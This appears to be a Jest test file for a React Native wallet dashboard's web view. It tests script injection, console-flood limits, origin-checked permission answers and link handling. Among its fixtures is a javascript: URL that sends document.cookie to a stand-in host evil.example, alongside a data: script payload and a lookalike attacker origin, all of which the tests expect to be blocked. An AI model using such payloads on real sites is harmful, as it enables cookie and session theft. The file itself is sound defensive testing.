import { act, screen } from '@testing-library/react-native';
import { AppState, Platform } from 'react-native';
import NativeRNCWebViewModule from 'react-native-webview/lib/NativeRNCWebViewModule';

import { nativeWebView } from '../../jest/nativeWebViewDouble';
import { renderInApp } from '../../jest/renderInApp';
import { bySystem, onlyOn } from '../../jest/systems';
import { config } from '../config';
import { readTextAsset } from '../platform/assetText';
import { debugLog, reportFailure } from '../platform/debugLog';
import { canLaunchUrl, launchUrl } from '../platform/urlLauncher';

import { Dashboard } from './dashboard';
import { pageContract } from './pageChannel/pageContract';

const { consoleBudget } = pageContract;
const service = config.serviceOrigin;
/**
 * Waits on a zero-delay timer inside act, so promises and zero-delay timers that were already
 * queued, the permission answers among them, run first and React applies their updates. It needs
 * real timers: under fake ones the promise would never resolve.
 */
const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 0)));

async function renderDashboard() {
  renderInApp(<Dashboard />);
  // The launcher's answers about the declared schemes come in.
  await settle();
}

// Scripts the app injected to run a source, with the token their end is reported under.
function injections() {
  // Picks page scripts out of everything injected: permission answers and re-issued navigations do
  // not start with this wrapper, so they fall out as empty lists. The first group is the source
  // that was run, line breaks included, and the second its token of 32 hex digits.
  return nativeWebView.injectedScripts().flatMap((script) => {
    const match =
      /^try \{\n([\s\S]*)\n;if \(window\.__vantropeBridge\) window\.__vantropeBridge\.settle\("([0-9a-f]{32})", true\);/.exec(
        script,
      );
    return match === null ? [] : [{ source: match[1]!, token: match[2]! }];
  });
}

/**
 * A string goes out as it is, so that a test can post text that is no JSON; anything else is
 * serialized first. The URL stands for what the web view reports about the sender, which the
 * page's own message cannot set.
 */
const postFromPage = (data: unknown, url = `${service}/login/`) =>
  nativeWebView.messagePosted(typeof data === 'string' ? data : JSON.stringify(data), url);

const lastInjected = () => nativeWebView.injectedScripts().at(-1) ?? '';

// The launcher's mocks are reset, not only cleared, because tests give them answers of their own,
// and those would otherwise last into the next test. By default no app opens a link, and a launch
// that is tried succeeds.
beforeEach(() => {
  jest.mocked(debugLog).mockClear();
  jest.mocked(reportFailure).mockClear();
  jest.mocked(canLaunchUrl).mockReset().mockResolvedValue(false);
  jest.mocked(launchUrl).mockReset().mockResolvedValue(true);
});

describe('script injection', () => {
  it('runs the page script after every load stop, a stop without URL too, as the web view’s own injection', async () => {
    await renderDashboard();
    const script = await readTextAsset('assets/js/main.js');
    nativeWebView.pageLoaded(`${service}/login/`);
    await settle();
    nativeWebView.pageLoaded('');
    await settle();
    expect(injections().map((injection) => injection.source)).toEqual([script, script]);
    // Nothing the page's Content-Security-Policy could stop: no eval on the way.
    expect(nativeWebView.injectedScripts().join('\n')).not.toMatch(/\beval\b/);
    // Only a call of eval is ruled out in the script put in before the content, so the bare word
    // may stand in its text. The scripts injected later may not hold the word at all.
    expect(String(nativeWebView.props?.injectedJavaScriptBeforeContentLoaded)).not.toMatch(/\beval\s*\(/);
  });

  // Loads a page, then reports its page script as failed, under its token or another.
  async function reportInjection(report: Record<string, unknown>) {
    await renderDashboard();
    nativeWebView.pageLoaded(`${service}/login/`);
    await settle();
    const [injection] = injections();
    postFromPage({ channel: pageContract.channel, kind: 'evaluation', token: injection!.token, ...report });
    await settle();
    return injection!;
  }

  it('logs a page script that threw as the app’s own failure, and runs it again on the next page', async () => {
    await reportInjection({ ok: false, error: 'TypeError: x is not a function' });
    expect(reportFailure).toHaveBeenLastCalledWith(
      'scriptInjection',
      'assets/js/main.js: TypeError: x is not a function',
    );
    expect(debugLog).not.toHaveBeenCalled();
    nativeWebView.pageLoaded(`${service}/wallet/`);
    await settle();
    expect(injections()).toHaveLength(2);
    // Still one failure after a second page: the first script's end had been reported, so the
    // change of page finds nothing waiting. Compare the test below where no report came.
    expect(reportFailure).toHaveBeenCalledTimes(1);
  });

  it('takes no report under a token the app did not give', async () => {
    // The forged token has the right form, 32 hex digits, so it is turned down for being unknown
    // and not for its shape.
    await reportInjection({ token: 'f'.repeat(32), ok: false, error: 'forged' });
    expect(reportFailure).not.toHaveBeenCalled();
  });

  it('gives up on a page script whose page was replaced before it reported', async () => {
    await renderDashboard();
    nativeWebView.pageLoaded(`${service}/login/`);
    await settle();
    nativeWebView.pageLoaded(`${service}/wallet/`);
    await settle();
    expect(reportFailure).toHaveBeenCalledWith(
      'scriptInjection',
      'assets/js/main.js: The page changed before answering',
    );
    expect(injections()).toHaveLength(2);
  });
});

describe('console messages', () => {
  // Each method's level, and each message's form, are tabled beside consoleLine and the parser.
  it('writes a console.warn of the page to the debug log at its level', async () => {
    await renderDashboard();
    postFromPage({ channel: pageContract.channel, kind: 'console', method: 'warn', message: 'Low balance' });
    expect(debugLog).toHaveBeenCalledWith('{message: Low balance, messageLevel: 2}');
  });

  it.each([
    ['garbage'],
    [42],
    [{ channel: pageContract.channel }],
    [{ channel: pageContract.channel, kind: 'console', message: {} }],
    ['{"channel":'],
  ])('ignores %j without throwing', async (data) => {
    await renderDashboard();
    expect(() => postFromPage(data)).not.toThrow();
    expect(debugLog).not.toHaveBeenCalled();
  });
});

describe('a flood of console lines', () => {
  afterEach(() => jest.useRealTimers());

  const flood = (count: number, length: number) => {
    const data = JSON.stringify({
      channel: pageContract.channel,
      kind: 'console',
      method: 'log',
      message: 'x'.repeat(length),
    });
    for (let index = 0; index < count; index += 1) postFromPage(data);
  };

  it.each([
    ['1,000 lines of a second’s characters', 1000, consoleBudget.characters, 1],
    ['1,000 short lines', 1000, 20, consoleBudget.lines],
  ])('of %s is bounded, then one line says how many were dropped', async (_, count, length, kept) => {
    await renderDashboard();
    jest.useFakeTimers();
    flood(count, length);
    expect(debugLog).toHaveBeenCalledTimes(kept);
    expect(reportFailure).not.toHaveBeenCalled();
    act(() => jest.advanceTimersByTime(consoleBudget.windowMs));
    expect(jest.mocked(reportFailure).mock.calls).toEqual([
      [
        'console',
        `${count - kept} of the pages' messages were dropped (${count - kept} from ${new URL(service).origin}): the log takes ${consoleBudget.lines} lines and ${consoleBudget.characters} characters a second from the service's pages, and as many from all others`,
      ],
    ]);
    postFromPage({ channel: pageContract.channel, kind: 'console', method: 'warn', message: 'next second' });
    expect(debugLog).toHaveBeenLastCalledWith('{message: next second, messageLevel: 2}');
  });

  // An ad frame of another site floods first: the service's own lines still reach the log, and
  // the line that counts what was dropped says whose they were.
  it('keeps the service’s lines when a frame of another origin floods', async () => {
    await renderDashboard();
    jest.useFakeTimers();
    const line = (message: string) =>
      JSON.stringify({ channel: pageContract.channel, kind: 'console', method: 'log', message });
    for (let index = 0; index < consoleBudget.lines + 50; index += 1)
      postFromPage(line(`ad ${index}`), 'https://ads.example/frame/');
    for (let index = 0; index < 30; index += 1) postFromPage(line(`service ${index}`));
    const written = jest.mocked(debugLog).mock.calls.map(([text]) => text);
    expect(written.filter((text) => text.startsWith('{message: service'))).toHaveLength(30);
    expect(written.filter((text) => text.startsWith('{message: ad'))).toHaveLength(consoleBudget.lines);
    act(() => jest.advanceTimersByTime(consoleBudget.windowMs));
    expect(jest.mocked(reportFailure).mock.calls.map(([, detail]) => detail.split(':')[0])).toEqual([
      "50 of the pages' messages were dropped (50 from https",
    ]);
    expect(jest.mocked(reportFailure).mock.calls[0]?.[1]).toContain('(50 from https://ads.example)');
  });

  it('says what was dropped when the dashboard goes', async () => {
    await renderDashboard();
    flood(consoleBudget.lines + 50, 10);
    screen.unmount();
    expect(jest.mocked(reportFailure).mock.calls.map(([, detail]) => detail.split(' ')[0])).toEqual(['50']);
  });
});

describe('permission requests', () => {
  const grant = 'a'.repeat(32);
  const deny = 'b'.repeat(32);
  const ask = (url: string, frame: number[] = []) =>
    postFromPage(
      { channel: pageContract.channel, kind: 'permission', resources: ['camera', 'microphone'], grant, deny, frame },
      url,
    );

  // The last column is the origin the answer is addressed to, so a page that has since taken the
  // frame's place is not meant by it. about:blank has no origin to name, and its refusal goes out
  // with '*'.
  it.each([
    [`${service}/wallet/`, grant, service],
    ['https://app.vantrope.example.evil.example/', deny, 'https://app.vantrope.example.evil.example'],
    ['http://app.vantrope.example/', deny, 'http://app.vantrope.example'],
    ['https://app.vantrope.example:8443/', deny, 'https://app.vantrope.example:8443'],
    ['about:blank', deny, '*'],
  ])('from %s → answered %s, judged by the URL the web view reports', async (url, answer, origin) => {
    await renderDashboard();
    ask(url);
    // Answers leave on a zero-delay timer, so nothing has been injected until this turn has
    // passed.
    await settle();
    expect(lastInjected()).toBe(
      `if (window.__vantropeBridge) window.__vantropeBridge.answer(${JSON.stringify([answer])}, ${JSON.stringify(origin)}, []);\ntrue;`,
    );
  });

  it('answers a frame at the place it asked from, for the origin it had', async () => {
    await renderDashboard();
    ask(`${service}/receipt/`, [0, 2]);
    await settle();
    expect(lastInjected()).toContain(`.answer(${JSON.stringify([grant])}, ${JSON.stringify(service)}, [0,2])`);
  });

  it('answers the questions of one frame that come together in one injection, and each frame in its own', async () => {
    await renderDashboard();
    const before = nativeWebView.injectedScripts().length;
    const tokens = (index: number) => [index.toString(16).padStart(32, 'a'), index.toString(16).padStart(32, 'b')];
    for (let index = 0; index < 5000; index += 1) {
      const [grantToken, denyToken] = tokens(index);
      postFromPage(
        {
          channel: pageContract.channel,
          kind: 'permission',
          resources: ['camera'],
          grant: grantToken,
          deny: denyToken,
          frame: index % 2 === 0 ? [] : [1],
        },
        `${service}/login/`,
      );
    }
    await settle();
    const answers = nativeWebView.injectedScripts().slice(before);
    expect(answers).toHaveLength(2);
    // The first frame's first questions, as many as a batch holds.
    const firstOfTop = Array.from({ length: pageContract.answersPerBatch }, (_, i) => tokens(2 * i)[0]);
    expect(answers[0]).toContain(`.answer(${JSON.stringify(firstOfTop)}`);
    expect(answers[1]).toContain(`${JSON.stringify(service)}, [1])`);
  });

  it.each([
    ['no tokens', { resources: ['camera'], frame: [] }],
    ['one token for both answers', { resources: ['camera'], grant, deny: grant, frame: [] }],
    ['a frame path that is not one', { resources: ['camera'], grant, deny, frame: [-1] }],
  ])('ignores a question with %s', async (_, question) => {
    await renderDashboard();
    const before = nativeWebView.injectedScripts().length;
    postFromPage({ channel: pageContract.channel, kind: 'permission', ...question });
    await settle();
    expect(nativeWebView.injectedScripts()).toHaveLength(before);
  });
});

describe('navigation decisions', () => {
  // Each question goes out under a lock of its own; its answers are read by that lock alone, so
  // a question the app leaves unanswered (or answers twice) cannot pass on another's answer.
  let lastLock = 100;
  const ask = (url: string, isTopFrame = true) => {
    const lockIdentifier = (lastLock += 1);
    // As each system sends it: iOS says which frame asked, Android does not.
    nativeWebView.navigationAsked(url, lockIdentifier, { isTopFrame });
    // The result is the list of answers given under this lock by the time the call returns: [true]
    // lets the web view load, [false] keeps the page, an empty list means no answer and two
    // entries a double one. The lock counter runs on from test to test, so calls recorded earlier
    // do not match.
    return jest
      .mocked(NativeRNCWebViewModule.shouldStartLoadWithLockIdentifier)
      .mock.calls.filter((call) => call[1] === lockIdentifier)
      .map((call) => call[0]);
  };
  const reissued = (url: string) =>
    nativeWebView.injectedScripts().some((script) => script.includes(`window.location.assign(${JSON.stringify(url)})`));

  it('asks the launcher ahead about every scheme the app declares', async () => {
    await renderDashboard();
    expect(jest.mocked(canLaunchUrl).mock.calls.map(([url]) => url)).toEqual([
      'tel:',
      'mailto:',
      'sms:',
      'whatsapp://send',
    ]);
  });

  it('asks again when the app comes back to the foreground', async () => {
    await renderDashboard();
    jest.mocked(canLaunchUrl).mockClear();
    // Takes the listener registered last, so it must be read after the render. The four calls
    // expected below are one for each declared scheme, over both state changes together.
    const [, onChange] = jest.mocked(AppState.addEventListener).mock.calls.at(-1)!;
    act(() => onChange('background'));
    act(() => onChange('active'));
    await settle();
    expect(canLaunchUrl).toHaveBeenCalledTimes(4);
  });

  // Every web scheme, in either case, is tabled beside the link policy.
  it('allows a web link without asking the launcher', async () => {
    await renderDashboard();
    jest.mocked(canLaunchUrl).mockClear();
    expect(ask('HTTPS://EXAMPLE/')).toEqual([true]);
    expect(canLaunchUrl).not.toHaveBeenCalled();
  });

  it('hands the first tel: link to the app that opens it, and keeps the page', async () => {
    // Set before the render, because the app asks about its schemes while it mounts. The link can
    // then be decided at once from the answer for "tel:", and the launcher is not asked about the
    // number itself.
    jest.mocked(canLaunchUrl).mockImplementation(async (url) => url.startsWith('tel:'));
    await renderDashboard();
    expect(ask('tel:+2348031234567')).toEqual([false]);
    await settle();
    expect(launchUrl).toHaveBeenCalledWith('tel:+2348031234567');
    expect(canLaunchUrl).not.toHaveBeenCalledWith('tel:+2348031234567');
  });

  it.each([
    ['a declared scheme no app opens', 'sms:0803'],
    ['a scheme the app does not declare', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a blob: receipt', 'blob:https://app.vantrope.example/5d2e'],
  ])('loads %s in the web view on the first tap, frames too', async (_, url) => {
    await renderDashboard();
    // Asked as a frame on purpose: the launcher opens none of these, and the navigation goes ahead
    // where it was asked for, without being moved to the top page.
    expect(ask(url, false)).toEqual([true]);
    expect(launchUrl).not.toHaveBeenCalled();
  });

  describe('where nobody knows yet', () => {
    // The launcher failed its answer ahead, so the first link is held while it is asked again.
    beforeEach(() => jest.mocked(canLaunchUrl).mockRejectedValueOnce(new Error('busy')));

    it('launches what an app opens', async () => {
      jest.mocked(canLaunchUrl).mockResolvedValue(true);
      await renderDashboard();
      expect(ask('tel:0803')).toEqual([false]);
      await settle();
      expect(launchUrl).toHaveBeenCalledWith('tel:0803');
    });

    it('loads again what no app opens, only where the web view said the top frame asked', async () => {
      await renderDashboard();
      // The web view needs its answer now, while the launcher's comes later, so the link is
      // refused first and loaded again by script once it turns out that no app opens it. By the
      // second tap the scheme is known and the answer is true straight away.
      expect(ask('tel:0803')).toEqual([false]);
      await settle();
      // Only iOS says which frame asked; Android's requests are not re-issued.
      expect(reissued('tel:0803')).toBe(bySystem({ ios: true, android: false }));
      expect(ask('tel:0803')).toEqual([true]);
    });

    it('never re-issues a frame’s navigation as the top frame’s', async () => {
      await renderDashboard();
      // Loading it again goes through window.location.assign in the top page, so doing that for a
      // frame's link would navigate the whole dashboard away.
      ask('tel:0803', false);
      await settle();
      expect(reissued('tel:0803')).toBe(false);
    });
  });

  onlyOn('android').it('on Android before 11, asks about a scheme the app does not declare', async () => {
    // API level 29 is Android 10. From Android 11 the system hides the apps that handle a scheme
    // unless the app has declared it, so asking about an undeclared one such as market: tells
    // something only on the versions before.
    const version = jest.spyOn(Platform, 'Version', 'get').mockReturnValue(29);
    jest.mocked(canLaunchUrl).mockImplementation(async (url) => url.startsWith('market:'));
    await renderDashboard();
    expect(ask('market://details?id=com.example')).toEqual([false]);
    await settle();
    expect(launchUrl).toHaveBeenCalledWith('market://details?id=com.example');
    version.mockRestore();
  });

  it('allows a request without a URL', async () => {
    await renderDashboard();
    expect(ask('')).toEqual([true]);
  });

  it('logs a launcher that throws, by scheme only, and stays on the page', async () => {
    jest.mocked(canLaunchUrl).mockResolvedValue(true);
    jest.mocked(launchUrl).mockRejectedValue(new Error('No activity found'));
    await renderDashboard();
    // The page is kept before the launch is even tried, so its failure changes nothing on screen.
    // The report below names "mailto:" and leaves out the address.
    expect(ask('mailto:support@vantrope.example')).toEqual([false]);
    await settle();
    expect(reportFailure).toHaveBeenCalledWith(
      'links',
      'could not open a mailto: link in another app: No activity found',
    );
  });
});

describe('windows a page opens', () => {
  const openWindow = (targetUrl: string) => nativeWebView.windowOpened(targetUrl);

  it.each([`${service}/receipt/1`, 'https://example.com/help', 'blob:https://app.vantrope.example/5d2e'])(
    'loads %s in the top page, through the link policy',
    async (url) => {
      await renderDashboard();
      openWindow(url);
      await settle();
      // The target is written into the script as a JSON string, so quotes in a URL cannot end the
      // literal. The window becomes a navigation of the top page, not a second web view.
      expect(lastInjected()).toBe(`window.location.assign(${JSON.stringify(url)});\ntrue;`);
    },
  );

  // Assigning a javascript: target to the location would run it within the service's page, so
  // these schemes are stopped before any script is injected. The mixed-case row shows that the
  // scheme is compared and logged in lower case.
  it.each([
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'javascript'],
    ['data:text/html,<script>alert(document.domain)</script>', 'data'],
    ['JavaScript:alert(1)', 'javascript'],
    // The blank window a page opens to write a receipt into would replace the service's page.
    ['about:blank', 'about'],
  ])('drops %s, logging its scheme only', async (url, scheme) => {
    await renderDashboard();
    const before = nativeWebView.injectedScripts().length;
    openWindow(url);
    await settle();
    expect(nativeWebView.injectedScripts()).toHaveLength(before);
    expect(reportFailure).toHaveBeenCalledWith('links', `a new window was not opened: its target is ${scheme}:`);
    // The first row's target contains "cookie", so this fails if the log ever carries more of a
    // target than its scheme.
    expect(JSON.stringify(jest.mocked(reportFailure).mock.calls)).not.toContain('cookie');
  });

  it('hands a tel: window to the app that opens it', async () => {
    // Known from the render on, so the window's target goes to the launcher just as a tapped tel:
    // link does.
    jest.mocked(canLaunchUrl).mockResolvedValue(true);
    await renderDashboard();
    openWindow('tel:+2348031234567');
    await settle();
    expect(launchUrl).toHaveBeenCalledWith('tel:+2348031234567');
  });
});
